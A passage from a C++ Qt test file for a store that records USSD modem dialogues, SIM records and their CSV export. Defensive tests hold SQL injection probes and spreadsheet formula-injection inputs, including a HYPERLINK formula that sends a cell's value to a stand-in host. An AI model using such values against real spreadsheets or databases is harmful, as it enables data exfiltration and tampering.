            // A second end changes neither the status nor the time, so several parties may report
            // the end of a dialogue and the earliest report stands.
            s.end_session(id, "error");  // first end wins
            QCOMPARE(s.get_session(id)->status, QString("closed"));
            QCOMPARE(*s.get_session(id)->ended_at, QString("2024-05-01 10:00:00"));

            s.mark_spent(id);  // no amount: spent only
            QVERIFY(s.raw_session(id)->is_null("amount_da"));
            QCOMPARE(*s.raw_session(id)->integer("spent"), 1);
            // An amount fills the column only while it is NULL: 500 goes in after the call without
            // amount, and the 700 that follows is ignored.
            s.mark_spent(id, 500);
            s.mark_spent(id, 700);
            QCOMPARE(*s.get_session(id)->amount_da, 500);

            // sms_after lies a few seconds before the dialogue even started, which shows that it
            // is stored as given and not derived from the clock.
            s.set_outcome(id, {parlune::vantro::Status::PendingSms, "sms_expected"},
                          {.resolved_by = "sms", .sms_after = QString("2024-05-01 09:59:55")});
        }
        {
            FixedClock clock("2024-05-01 12:00:00");
            // Unlike the end and the amount, where the first value wins, a later outcome replaces
            // the earlier one, and outcome_at moves with it. That is how a pending dialogue gets
            // settled.
            s.set_outcome(id, {parlune::vantro::Status::Success, "sms_confirmed"});
            const Row r = *s.raw_session(id);
            QCOMPARE(*r.text("outcome"), QString("success"));
            QCOMPARE(*r.text("outcome_reason"), QString("sms_confirmed"));
            QCOMPARE(*r.text("resolved_by"), QString(""));                   // omitted: written empty
            QCOMPARE(*r.text("sms_after"), QString("2024-05-01 09:59:55"));  // omitted: kept
            QCOMPARE(*r.text("outcome_at"), QString("2024-05-01 12:00:00"));
        }
        // Unknown ids: nothing happens.
        s.end_session(777, "closed");
        s.mark_spent(777, 1);
        s.set_outcome(777, {parlune::vantro::Status::Failed, "x"});
        // Still one row: a write for an unknown id updates nothing and does not create the
        // dialogue.
        QCOMPARE(*s._query("SELECT COUNT(*) FROM sessions").first().integer(0), 1);
    }

    void listings_and_counts() {
        HistoryStore s(new_db());
        // The fixed clock lives only inside this call, so each dialogue gets its own date. An
        // empty outcome text skips the outcome; any other must be a known status, because the
        // result of status_of is dereferenced unchecked.
        auto make = [&](const char* stamp, const char* modem, const char* kind, const char* outcome) {
            FixedClock clock(stamp);
            const qint64 id = s.start_session(modem, QString(), "*1#", {.kind = kind});
            if (*outcome)
                s.set_outcome(id, {*parlune::vantro::status_of(QString::fromLatin1(outcome)), "r"});
            return id;
        };
        const qint64 a = make("2024-05-01 10:00:00", "m1", "transfer", "review");
        const qint64 b = make("2024-05-02 10:00:00", "m2", "balance", "review");
        const qint64 c = make("2024-05-03 10:00:00", "m1", "manual", "");
        // Created after c but dated before all the others, so that order by id and order by date
        // give different results.
        const qint64 d = make("2024-04-30 10:00:00", "m2", "offer_direct", "pending_sms");
        const qint64 e = make("2024-05-04 10:00:00", "m1", "transfer", "pending_sms");

        auto ids = [](const QList<SessionRow>& rows) {
            QList<qint64> out;
            for (const auto& r : rows)
                out << r.id;
            return out;
        };
        // This is descending id. By date, d of 30 April would have come last.
        QCOMPARE(ids(s.list_sessions()), QList<qint64>({e, d, c, b, a}));
        // An empty modem id means no filter, just like an absent one.
        QCOMPARE(ids(s.list_sessions(QString(""))), ids(s.list_sessions()));
        QCOMPARE(ids(s.list_sessions(QString("m1"))), QList<qint64>({e, c, a}));
        QCOMPARE(ids(s.list_sessions(std::nullopt, 2)), QList<qint64>({e, d}));
        QCOMPARE(ids(s.list_sessions(std::nullopt, 500, {.outcome = std::nullopt})), ids(s.list_sessions()));
        QCOMPARE(ids(s.list_sessions(std::nullopt, 500, {.outcome = parlune::vantro::Status::Review})),
                 QList<qint64>({b, a}));
        // b is under review too but is a balance consultation, so recharges_only leaves a alone.
        QCOMPARE(ids(s.list_sessions(std::nullopt, 500,
                                     {.outcome = parlune::vantro::Status::Review, .recharges_only = true})),
                 QList<qint64>({a}));
        // Of the five kinds made above, the balance b and the manual c drop out; transfers and
        // direct offers remain, whatever their outcome.
        QCOMPARE(ids(s.list_sessions(std::nullopt, 500, {.recharges_only = true})), QList<qint64>({e, d, a}));
        QCOMPARE(ids(s.list_sessions(QString("m2"), 500, {.recharges_only = true})), QList<qint64>({d}));
        // A caller's value never becomes SQL.
        QVERIFY(s.list_sessions(QString("m1' OR '1'='1")).isEmpty());

        QCOMPARE(s.count_outcome("review"), 1);  // the balance row is not counted
        QCOMPARE(s.count_outcome("pending_sms"), 2);
        QCOMPARE(s.count_outcome("success"), 0);

        const Rows pend = s.pending_sms();
        QCOMPARE(pend.size(), 2);
        // Waiting dialogues come in ascending id, the oldest record first, which is the reverse of
        // list_sessions.
        QCOMPARE(*pend[0].integer("id"), d);
        QCOMPARE(*pend[1].integer("id"), e);
        QCOMPARE(*pend[1].text("modem_id"), QString("m1"));

        const Rows since = s.recharge_rows("2024-05-01 10:00:00");
        QCOMPARE(since.size(), 2);  // a (exactly at since), e; b is balance, c has no outcome, d is older
        QCOMPARE(*since[0].integer("id"), a);
        QCOMPARE(*since[1].integer("id"), e);
        // The list of names is fixed because readers pick these values by column name.
        QCOMPARE(since[0].columns(),
                 QStringList({"id", "modem_id", "op", "kind", "method", "target_number", "amount_da",
                              "outcome", "outcome_reason", "started_at", "ended_at"}));
    }

    // The top-ups of a period typed for the SIM page, and what keeps the history from being cleared.
    void typed_outcomes_and_unsettled() {
        HistoryStore s(new_db());
        QCOMPARE(s.unsettled(), Unsettled{});
        auto make = [&](const char* stamp, const char* modem, const char* kind,
                        std::optional<qint64> amount) {
            FixedClock clock(stamp);
            return s.start_session(modem, QString(), "*1#", {.kind = kind, .amount_da = amount});
        };
        const qint64 a = make("2024-05-01 10:00:00", "m1", "transfer", 500);
        // The first flag tells that a dialogue is still open, the second that an outcome still
        // waits for its SMS. The four checks walk one dialogue through them: open, open and
        // waiting, closed and waiting, closed and settled.
        QCOMPARE(s.unsettled(), (Unsettled{true, false}));
        s.set_outcome(a, {parlune::vantro::Status::PendingSms, "sms_expected"});
        QCOMPARE(s.unsettled(), (Unsettled{true, true}));
        s.end_session(a, "closed");
        // Ending the dialogue clears the first flag only: while the SMS is awaited, the history
        // still has something unsettled.
        QCOMPARE(s.unsettled(), (Unsettled{false, true}));
        s.set_outcome(a, {parlune::vantro::Status::Success, "sms_confirmed"});
        QCOMPARE(s.unsettled(), Unsettled{});

        // A top-up without a known amount still belongs in the result; its amount stays absent and
        // is not turned into zero.
        const qint64 b = make("2024-05-02 10:00:00", "m2", "offer_direct", std::nullopt);
        s.set_outcome(b, {parlune::vantro::Status::Failed, "r"});
        const qint64 balance = make("2024-05-02 11:00:00", "m1", "balance", std::nullopt);
        s.set_outcome(balance, {parlune::vantro::Status::Success, "r"});
        make("2024-05-03 10:00:00", "m1", "transfer", 100);  // no outcome yet
        const qint64 older = make("2024-04-30 10:00:00", "m3", "transfer", 200);
        s.set_outcome(older, {parlune::vantro::Status::Review, "r"});
        // Two of five remain. The balance consultation, the transfer without outcome and the
        // dialogue dated the day before `since` are left out, while a, started exactly at that
        // moment, is in.
        QCOMPARE(s.recharge_outcomes("2024-05-01 10:00:00"),
                 (QList<RechargeOutcome>{{"m1", "success", 500}, {"m2", "failed", std::nullopt}}));
        // A caller's value never becomes SQL.
        QVERIFY(s.recharge_outcomes("9' OR '1'='1").isEmpty());
    }

    void steps_order_and_cascade() {
        FixedClock clock("2024-05-01 10:00:00");
        HistoryStore s(new_db());
        const qint64 id = s.start_session("m", QString(), "*1#");
        const qint64 other = s.start_session("m", QString(), "*2#");
        // The steps are recorded as 1, 0, 1 to show that the listing sorts by idx and not by time
        // of writing.
        s.add_step(id, 1, "b", "rb", "ussd", 1.25);
        s.add_step(id, 0, "a", "ra", "ussd", 0.5);
        // The same idx twice is allowed. The two keep the order in which they were written, so "c"
        // follows "b".
        s.add_step(id, 1, "c", "", "none", 30.0, "no_response");
        s.add_step(other, 0, "z", "", "ussd", 0.0, "cancelled");
        const QList<StepRow> steps = s.list_steps(id);
        QCOMPARE(steps.size(), 3);
        QCOMPARE(steps[0], (StepRow{0, "2024-05-01 10:00:00", "a", "ra", "ussd", 0.5, ""}));
        QCOMPARE(steps[1].sent, QString("b"));
        QCOMPARE(steps[2], (StepRow{1, "2024-05-01 10:00:00", "c", "", "none", 30.0, "no_response"}));
        // The count is worked out per dialogue: three here, and one for the other dialogue, which
        // is the newest and so heads the list.
        QCOMPARE(s.get_session(id)->steps, 3);
        QCOMPARE(s.list_sessions()[0].steps, 1);
        QVERIFY(s.list_steps(4242).isEmpty());
        // Deleting a dialogue deletes its steps.
        s._exec("DELETE FROM sessions WHERE id=?", {id});
        // The three steps of the deleted dialogue went with it; what is left is the one step of
        // the other dialogue.
        QCOMPARE(*s._query("SELECT COUNT(*) FROM steps").first().integer(0), 1);
        // A step for no dialogue is refused and nothing is inserted.
        QVERIFY_THROWS_EXCEPTION(StorageError, s.add_step(id, 0, "x", "", "ussd", 0.0));
        QCOMPARE(*s._query("SELECT COUNT(*) FROM steps").first().integer(0), 1);
    }

    void clear_keeps_counting_and_sim_tables() {
        HistoryStore s(new_db());
        SimStore sims(s);
        sims.ensure("dev1", "Djezzy");
        qint64 last = 0;
        for (int i = 0; i < 3; ++i) {
            last = s.start_session("m", QString(), "*1#");
            s.add_step(last, 0, "x", "y", "ussd", 0.1);
        }
        // Clearing empties the dialogues and their steps but not the SIM tables, which live in the
        // same file.
        s.clear();
        QCOMPARE(*s._query("SELECT COUNT(*) FROM sessions").first().integer(0), 0);
        QCOMPARE(*s._query("SELECT COUNT(*) FROM steps").first().integer(0), 0);
        QVERIFY(sims.get("dev1"));
        // A dialogue that was still running when the history was cleared goes on using its old id.
        // Its steps are refused with an error, while its end and its outcome find no row and do
        // nothing.
        QVERIFY_THROWS_EXCEPTION(StorageError, s.add_step(last, 1, "x", "", "ussd", 0.0));
        s.end_session(last, "closed");
        s.set_outcome(last, {parlune::vantro::Status::Success, "x"});
        QCOMPARE(*s._query("SELECT COUNT(*) FROM sessions").first().integer(0), 0);
        // AUTOINCREMENT remembers the highest id even after its row is deleted. Without that, a
        // new dialogue could take the id of a cleared one and receive its late writes.
        QVERIFY(s.start_session("m", QString(), "*1#") > last);
    }

    // ---- CSV ----

    void csv_byte_exact() {
        const QString path = new_db();
        HistoryStore s(path);
        {
            FixedClock clock("2024-05-01 10:00:00");
            const qint64 a = s.start_session(
                "m1", QString("Djezzy"), "*100#",
                {.kind = "transfer", .op = "Mobilis", .target_number = "0661000000", .amount_da = 100});
            // Step 1 is recorded ahead of step 0, but the file has to list them by idx.
            s.add_step(a, 1, "1", "ok é ٣", "ussd", 0.0);
            s.add_step(a, 0, "*100#", "Solde; 2 \"DA\"\nfin", "ussd", 2.5);
            s.add_step(a, 2, "a\rb", "", "none", 12.0, "no_response");
            s.set_outcome(a, {parlune::vantro::Status::Success, "operator_success"});
            s.end_session(a, "closed");
        }
        {
            // Started before the first one: the file still follows the ids.
            FixedClock clock("2024-04-01 09:00:00");
            s.start_session("m2", std::nullopt, "*200#");
        }
        const QString target = QFileInfo(path).absolutePath() + "/export.csv";
        QFile old(target);
        QVERIFY(old.open(QIODevice::WriteOnly));
        // The old content is far longer than the new export, so a file overwritten without being
        // cut would show leftover bytes at its end.
        old.write(QByteArray(100000, 'z'));  // replaced whole
        old.close();

        // The result counts lines of data without the heading: three for the steps of the first
        // dialogue and one for the second, which has none.
        QCOMPARE(s.export_csv(target), 4);
        const QByteArray expected =
            "\xEF\xBB\xBF"
            "session;modem;operator;type;number;amount_da;result;initial_code;status;step;time;sent;received;"
            "source;"
            "elapsed_s;error\r\n"
            "1;m1;Djezzy;transfer;0661000000;100;success;*100#;closed;0;2024-05-01 10:00:00;*100#;"
            "\"Solde; 2 \"\"DA\"\"\nfin\";ussd;2.5;\r\n"
            "1;m1;Djezzy;transfer;0661000000;100;success;*100#;closed;1;2024-05-01 10:00:00;1;ok \xC3\xA9 "
            "\xD9\xA3;"
            "ussd;0.0;\r\n"
            "1;m1;Djezzy;transfer;0661000000;100;success;*100#;closed;2;2024-05-01 "
            "10:00:00;\"a\rb\";;none;12.0;"
            "no_response\r\n"
            "2;m2;;manual;;;;*200#;open;;;;;;;\r\n";
        QCOMPARE(read_all(target), expected);
    }

    void csv_reals_match_repr() {
        HistoryStore s(new_db());
        const qint64 id = s.start_session("m", QString(), "*1#");
        // 0.1 + 0.2 is 0.30000000000000004 as a double, so a field written with fewer digits would
        // differ. The others cover whole numbers, very small and very large values, a negative and
        // an endless fraction.
        const QList<double> values = {0.0,        2.5,  12.0, 0.1 + 0.2, 1e-4,   1e-05,
                                      123456.789, 1e15, 1e16, -3.75,     1.0 / 3};
        for (int i = 0; i < values.size(); ++i)
            s.add_step(id, i, "x", "y", "ussd", values[i]);
        const QString target = tmp_.filePath(QStringLiteral("reals%1.csv").arg(counter_));
        QCOMPARE(s.export_csv(target), values.size());
        const QList<QByteArray> lines = read_all(target).split('\n');
        for (int i = 0; i < values.size(); ++i)
            QCOMPARE(QString::fromUtf8(lines[i + 1].split(';')[14]), parlune::base::repr_real(values[i]));
    }

    void csv_empty_and_errors() {
        const QString path = new_db();
        HistoryStore s(path);
        const QString target = QFileInfo(path).absolutePath() + "/empty.csv";
        // An empty history is no error: the count is 0 and the file still gets its mark and
        // heading.
        QCOMPARE(s.export_csv(target), 0);
        QCOMPARE(
            read_all(target),
            QByteArray("\xEF\xBB\xBFsession;modem;operator;type;number;amount_da;result;initial_code;status;"
                       "step;time;sent;received;source;elapsed_s;error\r\n"));
        QVERIFY_THROWS_EXCEPTION(FileError, s.export_csv(QFileInfo(path).absolutePath() + "/no/such/x.csv"));
        // A database error comes before the file is touched.
        s.close();
        const QString never = QFileInfo(path).absolutePath() + "/never.csv";
        QVERIFY_THROWS_EXCEPTION(StorageError, s.export_csv(never));
        QVERIFY(!QFile::exists(never));
    }

#ifndef Q_OS_WIN
    void csv_failed_write_keeps_previous_file() {
        const QString path = new_db();
        HistoryStore s(path);
        const qint64 id = s.start_session("m", QString("Djezzy"), "*100#");
        // The replies alone come to 200 times 60, or 12000 bytes, so the export is sure to run
        // past the limit set below.
        for (int i = 0; i < 200; ++i)
            s.add_step(id, i, "1", QString(60, u'r'), "ussd", 0.5);
        const QString folder = QFileInfo(path).absolutePath();
        const QString target = folder + "/keep.csv";
        QFile old(target);
        QVERIFY(old.open(QIODevice::WriteOnly));
        old.write("previous export\r\n");
        old.close();
        QString message;
        {
            // The limit holds for this block only, so that the check of the old file and the
            // second export run without it.
            const FileSizeLimit limit(4096);  // a full disk past 4 KB
            QVERIFY(limit.ok());
            try {
                s.export_csv(target);
            } catch (const FileError& e) {
                message = QString::fromUtf8(e.what());
            }
        }
        // The error names the target the caller asked for, not some intermediate file, followed by
        // the system's own text for a file that is too large.
        QCOMPARE(message, target + ": " + qt_error_string(EFBIG));
        QCOMPARE(read_all(target), QByteArray("previous export\r\n"));
        // The listing would also show a partial file named after the target. After a failure only
        // the previous export may be left, with its old content.
        QCOMPARE(QDir(folder).entryList({"keep*"}, QDir::Files), QStringList{"keep.csv"});
        // The same export succeeds once there is room.
        QCOMPARE(s.export_csv(target), 200);
        QCOMPARE(QDir(folder).entryList({"keep*"}, QDir::Files), QStringList{"keep.csv"});
    }

    // Exporting onto a link writes the file it names and keeps the link; onto a pipe or a device,
    // nothing.
    void csv_export_through_a_link_and_onto_a_pipe() {
        const QString path = new_db();
        HistoryStore s(path);
        const qint64 id = s.start_session("m", QString("Djezzy"), "*100#");
        s.add_step(id, 0, "*100#", "Solde 100 DA", "ussd", 0.5);
        const QString folder = QFileInfo(path).absolutePath();
        QVERIFY(QDir(folder).mkpath("kept"));
        const QString real = folder + "/kept/real.csv";
        QFile old(real);
        QVERIFY(old.open(QIODevice::WriteOnly));
        old.write("previous export\r\n");
        old.close();
        const QString link = folder + "/link.csv";
        QVERIFY(QFile::link(real, link));
        QCOMPARE(s.export_csv(link), 1);
        // Putting a new file under the link's name would have turned the link into a plain file.
        // It has to stay a link, and the new content has to be in the file it points to.
        QVERIFY(QFileInfo(link).isSymLink());
        QVERIFY(read_all(real).contains("Solde 100 DA"));

        const QString pipe = folder + "/pipe.csv";
        // Opening a pipe for writing blocks until somebody reads from it, so the export has to
        // look at the kind of the target before it opens it; otherwise this test would hang.
        QCOMPARE(::mkfifo(QFile::encodeName(pipe).constData(), 0600), 0);
        try {
            s.export_csv(pipe);
            QFAIL("no error");
        } catch (const FileError& e) {
            QCOMPARE(QString::fromUtf8(e.what()), pipe + ": not a regular file");
        }
        struct stat st {};
        // lstat looks at the entry itself without following a link, so it proves that a pipe is
        // still there and was not replaced by a file.
        QCOMPARE(::lstat(QFile::encodeName(pipe).constData(), &st), 0);
        QVERIFY(S_ISFIFO(st.st_mode));
        // QDir lists pipes only when the System filter is given, which is why it is added to the
        // other entries.
        QCOMPARE(QDir(folder).entryList({"pipe*"}, QDir::AllEntries | QDir::System), QStringList{"pipe.csv"});
    }
#else
    void csv_failed_write_keeps_previous_file() {
        QSKIP("a full disk is played with a file size limit, which Windows does not have");
    }

    void csv_export_through_a_link_and_onto_a_pipe() {
        QSKIP("the link and the pipe are made the Unix way (symlink, mkfifo)");
    }
#endif

    // A history of many steps, long enough for the file to be written in many pieces, gives the bytes
    // of the export's rule: quotes, separators, line breaks, Arabic text, reals of every form, dialogues
    // without steps, steps recorded out of order.
    void csv_of_a_long_history() {
        HistoryStore s(new_db());
        // The seed is fixed, so a failure can be repeated with the same build.
        std::mt19937 rng(7);
        const QStringList texts = {"",
                                   "Votre solde est de 1234,50 DA",
                                   "a;b",
                                   "il dit \"oui\"",
                                   "ligne 1\nligne 2",
                                   "fin\r\n",
                                   "\u0631\u0635\u064a\u062f\u0643 \u0665\u0660\u0660 \u062f\u062c",
                                   "\";\"",
                                   "=2+3",
                                   "-580",
                                   "@cmd;x",
                                   QString(3000, u'x')};
        const QList<double> reals = {0.0, 2.5, 12.0, 1e-05, 1e16, 1.0 / 3, -0.5, 123456.789};
        s.transaction([&] {
            for (int d = 0; d < 2000; ++d) {
                // The order in which function arguments are evaluated is left to the compiler, so
                // the same seed may give another history elsewhere. This does no harm, because the
                // expected bytes are computed from the stored rows. Amounts run from -100 to 4899,
                // and each third dialogue has none.
                const qint64 id = s.start_session(
                    texts[rng() % 3], std::optional<QString>(texts[rng() % texts.size()]), "*100#",
                    {.kind = d % 2 ? "transfer" : "manual",
                     .target_number = d % 2 ? "0661000000" : "",
                     .amount_da = d % 3 ? std::optional<qint64>(qint64(rng() % 5000) - 100) : std::nullopt});
                const int steps = int(rng() % 6);  // none for about one dialogue in six
                // Steps are written from the highest idx down, so a file in recording order would
                // differ at once.
                for (int k = steps - 1; k >= 0; --k)
                    s.add_step(id, k, texts[rng() % texts.size()], texts[rng() % texts.size()],
                               k % 2 ? "sms" : "ussd", reals[rng() % reals.size()], texts[rng() % 3]);
                if (d % 4 == 0)
                    s.set_outcome(id, {parlune::vantro::Status::Success, "operator_success"});
            }
        });
        const QString target = tmp_.filePath(QStringLiteral("long%1.csv").arg(++counter_));
        const QByteArray expected = expected_csv(s);
        // The size matters for the test's purpose: a history that fitted into one piece would not
        // show mistakes at the joints between pieces.
        QVERIFY(expected.size() > 4 * 1024 * 1024);  // several pieces
        const qint64 lines = s.export_csv(target);
        // Each line ends with a CR LF, so counting them gives the lines, less one for the heading.
        // One of the texts holds a CR LF of its own inside quotes, which would be counted as a
        // line, so its occurrences are taken off.
        QCOMPARE(lines, qint64(expected.count("\r\n") - 1 - expected.count("fin\r\n")));
        QCOMPARE(read_all(target), expected);
    }

    // A text a French spreadsheet would run as a formula gets a leading "'"; a number as a whole stays.
    void csv_formula_guard_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QByteArray>("field");  // as written in the file
        QTest::newRow("sum") << "=2+3" << QByteArray("'=2+3");
        QTest::newRow("link sending the next cell")
            << "=HYPERLINK(\"http://x.example/?\"&E2,\"Solde\")"
            << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&E2,\"\"Solde\"\")\"");
        QTest::newRow("plus") << "+1+1" << QByteArray("'+1+1");
        QTest::newRow("minus") << "-2+3" << QByteArray("'-2+3");
        QTest::newRow("at") << "@SUM(A1:A9)" << QByteArray("'@SUM(A1:A9)");
        QTest::newRow("tab") << "\t=1" << QByteArray("'\t=1");
        // A carriage return falls under both rules: as a first character it calls for the
        // apostrophe, and as a line break it calls for the quotes around both.
        QTest::newRow("carriage return, quoted") << "\r=1" << QByteArray("\"'\r=1\"");
        QTest::newRow("separator, quoted") << "=A1;B1" << QByteArray("\"'=A1;B1\"");
        QTest::newRow("lone sign") << "-" << QByteArray("'-");
        QTest::newRow("amount with its unit") << "-580 DA" << QByteArray("'-580 DA");
        QTest::newRow("two signs") << "--5" << QByteArray("'--5");
        QTest::newRow("negative balance") << "-580" << QByteArray("-580");
        QTest::newRow("international number") << "+213661000000" << QByteArray("+213661000000");
        QTest::newRow("decimal point") << "-12.5" << QByteArray("-12.5");
        QTest::newRow("decimal comma") << "-12,5" << QByteArray("-12,5");
        QTest::newRow("exponent") << "-1e-05" << QByteArray("-1e-05");
        QTest::newRow("sign inside") << "1-2" << QByteArray("1-2");
        // Only the very first character is looked at, so a blank ahead of the sign leaves the text
        // as it is.
        QTest::newRow("blank first") << " =1" << QByteArray(" =1");
        // A line feed is not among the guarded first characters; it causes the quotes and nothing
        // else.
        QTest::newRow("line feed first, quoted only") << "\n=1" << QByteArray("\"\n=1\"");
        QTest::newRow("empty") << "" << QByteArray("");
        QTest::newRow("arabic") << "\u0631\u0635\u064a\u062f" << QString("\u0631\u0635\u064a\u062f").toUtf8();
    }

    void csv_formula_guard() {
        QFETCH(QString, text);
        QFETCH(QByteArray, field);
        const QString path = new_db();
        HistoryStore s(path);
        FixedClock clock("2024-05-01 10:00:00");
        // The operator's name as the modem gave it, and a reply.
        const qint64 id = s.start_session("m1", text, "*100#", {.amount_da = -580});
        s.add_step(id, 0, "*100#", text, "ussd", 1.5);
        const QString target = QFileInfo(path).absolutePath() + "/guard.csv";
        QCOMPARE(s.export_csv(target), 1);
        // Only the heading line is dropped. The rest is joined again because a field may itself
        // contain a line feed, as in the row that begins with one.
        const QByteArray line = read_all(target).split('\n').mid(1).join('\n');
        // The amount of -580 comes from an integer column and so stays without apostrophe,
        // whatever the text under test gets in the two other fields.
        QCOMPARE(line, "1;m1;" + field + ";manual;;-580;;*100#;open;0;2024-05-01 10:00:00;*100#;" + field +
                           ";ussd;1.5;\r\n");
    }

    // While an export writes to a slow stick, the other users of the store (the badges, the top-up form, a
    // dialogue recording its steps) are not held: the lock is never kept across a write to the file.
    void csv_export_leaves_the_store_free() {
        const QString path = new_db();
        HistoryStore s(path);
        // One recursive statement makes the 6000 dialogues in a single commit, which is far
        // quicker than as many calls of start_session.
        s._exec(
            "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 6000) "
            "INSERT INTO sessions (id, modem_id, operator, initial_code, started_at, status) "
            "SELECT i, 'm', 'Djezzy', '*100#', '2024-01-01 10:00:00', 'closed' FROM n");
        // 24000 steps, four to a dialogue: step 0 goes to dialogue 1 as idx 0, step 5 to dialogue
        // 2 as idx 1, and step 23999 to dialogue 6000 as idx 3. SQLite's printf repeats the
        // character 200 times to give each reply some weight.
        s._exec(
            "WITH RECURSIVE n(i) AS (SELECT 0 UNION ALL SELECT i + 1 FROM n WHERE i < 23999) "
            "INSERT INTO steps (session_id, idx, ts, sent, received, source, elapsed) "
            "SELECT i / 4 + 1, i % 4, '2024-01-01 10:00:00', '1', printf('%.200c', 'r'), 'ussd', 1.5 FROM n");
        const QString target = QFileInfo(path).absolutePath() + "/slow.csv";
        // About 6 MB written at a stick's pace: a pause before each piece.
        constexpr int kPauseMs = 150;
        std::atomic<int> pieces{0};
        // The hook runs on the exporting thread before each piece, so its sleep stands for a slow
        // medium. If the store's lock were held at that moment, the reader below would feel the
        // pause.
        const parlune::base::ScopedPieceHook slow([&](qsizetype) {
            ++pieces;
            std::this_thread::sleep_for(std::chrono::milliseconds(kPauseMs));
        });
        std::atomic<bool> exporting{true};
        std::atomic<qint64> longest_ms{0};
        std::atomic<int> reads{0};
        std::thread reader([&] {
            while (exporting) {
                // Every read begun during the export counts, also one the export's end let through.
                QElapsedTimer t;
                t.start();
                // Both calls go through the store and need its lock, which is what makes them a
                // measure of how long others are held.
                s.list_sessions(std::nullopt, 5);
                s.count_outcome("success");
                const qint64 ms = t.elapsed();
                ++reads;
                // Loading and storing separately loses nothing here, since this thread is the only
                // one that writes the value while the export runs.
                longest_ms = std::max(longest_ms.load(), ms);
                std::this_thread::sleep_for(std::chrono::milliseconds(5));
            }
        });
        QElapsedTimer clock;
        clock.start();
        qint64 lines = 0;
        // An exception must not leave the slot before the reader is joined, because destroying a
        // running std::thread ends the program. It is not lost: lines stays 0 and the check below
        // fails.
        try {
            lines = s.export_csv(target);
        } catch (...) {
        }
        const qint64 export_ms = clock.elapsed();
        // The flag is lowered before the join, or the reader would loop for ever. The checks come
        // after the join because a failed QCOMPARE returns from the slot at once.
        exporting = false;
        reader.join();
        QCOMPARE(lines, 24000);
        // With fewer pieces the export would be over too soon to say anything: five of them
        // already mean at least 750 ms.
        QVERIFY2(pieces >= 5, qPrintable(QString::number(pieces)));
        // Confirms that the hook really slowed the export, so that the comparison of times below
        // has a meaning.
        QVERIFY(export_ms >= pieces * kPauseMs);
        // A read waits for one chunk's statement at most, never for the file.
        QVERIFY2(reads > 10 && longest_ms < export_ms / 4,
                 qPrintable(QStringLiteral("longest read %1 ms of %2 reads during an export of %3 ms")
                                .arg(longest_ms.load())
                                .arg(reads.load())
                                .arg(export_ms)));
        qInfo("longest read %lld ms of %d reads during an export of %lld ms", qint64(longest_ms.load()),
              reads.load(), export_ms);
        // A concurrent reader must not change the result either: the bytes are those of an export
        // made in peace.
        QCOMPARE(read_all(target), expected_csv(s));
    }

    // The export does not hold the whole file in memory: 50 MB of history cost it a few MB.
    void csv_memory_does_not_grow_with_the_history() {
#if !defined(Q_OS_LINUX) || defined(__SANITIZE_ADDRESS__) || defined(__SANITIZE_THREAD__)
        // Sanitizers hold on to freed memory, so the process's peak would say little about what
        // the export needs.
        QSKIP("needs Linux's memory high-water mark and the plain allocator");
#endif
        const QString path = new_db();
        HistoryStore s(path);
        s._exec(
            "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 4000) "
            "INSERT INTO sessions (id, modem_id, operator, initial_code, started_at, status) "
            "SELECT i, 'm', 'Djezzy', '*100#', '2024-01-01 10:00:00', 'closed' FROM n");
        // 40000 steps, ten to a dialogue, each with a reply of 1200 characters: 48 million bytes
        // of replies, and the other fields bring the file above the size checked below.
        s._exec(
            "WITH RECURSIVE n(i) AS (SELECT 0 UNION ALL SELECT i + 1 FROM n WHERE i < 39999) "
            "INSERT INTO steps (session_id, idx, ts, sent, received, source, elapsed) "
            "SELECT i / 10 + 1, i % 10, '2024-01-01 10:00:00', '1', printf('%.1200c', 'r'), 'ussd', 1.5 FROM "
            "n");
        const QString target = QFileInfo(path).absolutePath() + "/big.csv";
        qint64 lines = 0;
        // Only the export is measured; the history was built before, so the memory that took is
        // part of the baseline.
        const auto extra = extra_peak_mb([&] { lines = s.export_csv(target); });
        if (!extra)
            QSKIP("no memory high-water mark here");
        QCOMPARE(lines, 40000);
        const double file_mb = QFileInfo(target).size() / 1048576.0;
        QVERIFY(file_mb > 48);
        // The allowance is a quarter of the file's size at most, so an export that collected the
        // whole file before writing would go over it.
        QVERIFY2(*extra < 12,
                 qPrintable(QStringLiteral("%1 MB more for a %2 MB file").arg(*extra).arg(file_mb)));
        // The file is large, so it is removed here instead of staying until the temporary folder
        // goes at the end of the run.
        QFile::remove(target);
    }

    // ---- SIM records ----

    void sim_upsert_and_update() {
        HistoryStore h(new_db());
        SimStore s(h);
        SimStore again(h);  // the script runs on an existing file too
        SimRow r;
        {
            FixedClock clock("2024-05-01 10:00:00");
            // The first call creates the row, with no balance and no threshold: unknown figures
            // are absent, not zero.
            r = s.ensure("dev1");
        }
        QCOMPARE(r.device_id, QString("dev1"));
        QCOMPARE(r.operator_name, QString(""));
        QCOMPARE(r.balance_failures, 0);
        QVERIFY(!r.balance_da && !r.expected_da && !r.low_threshold_da);
        QCOMPARE(*r.last_seen, QString("2024-05-01 10:00:00"));
        {
            FixedClock clock("2024-05-01 11:00:00");
            // The second call passes an empty operator, which must not wipe out the name just
            // stored. Both move last_seen to the new time.
            s.ensure("dev1", "Mobilis");
            r = s.ensure("dev1", "");
        }
        QCOMPARE(r.operator_name, QString("Mobilis"));
        QCOMPARE(*r.last_seen, QString("2024-05-01 11:00:00"));
        // A different name, when it is not empty, does replace the stored one.
        QCOMPARE(s.ensure("dev1", "Djezzy").operator_name, QString("Djezzy"));
        QVERIFY(!s.get("nope"));

        // With no columns to set there is nothing to write; an UPDATE with an empty SET list would
        // be a syntax error in SQL.
        s.update("dev1", {});
        s.update("dev1", {{"note", "caisse 2"}, {"low_threshold_da", 300}});
        s.update("ghost", {{"note", "x"}});  // no row: nothing, no error
        r = *s.get("dev1");
        QCOMPARE(r.note, QString("caisse 2"));
        QCOMPARE(*r.low_threshold_da, 300);
        // An empty Value writes NULL, which is the way to take a threshold away again.
        s.update("dev1", {{"low_threshold_da", Value()}});
        QVERIFY(!s.get("dev1")->low_threshold_da);
        QVERIFY(!s.get("ghost"));
        // Only the table's own columns are accepted, before any SQL is built.
        QVERIFY_THROWS_EXCEPTION(StorageError,
                                 s.update("dev1", {{"note", "a"}, {"note=1, pin_problem", "b"}}));
        QVERIFY_THROWS_EXCEPTION(StorageError, s.update("dev1", {{"nope", 1}}));
        // The note is unchanged although the first pair of the refused call was valid: the names
        // are checked together before anything is written. Column names cannot be bound as
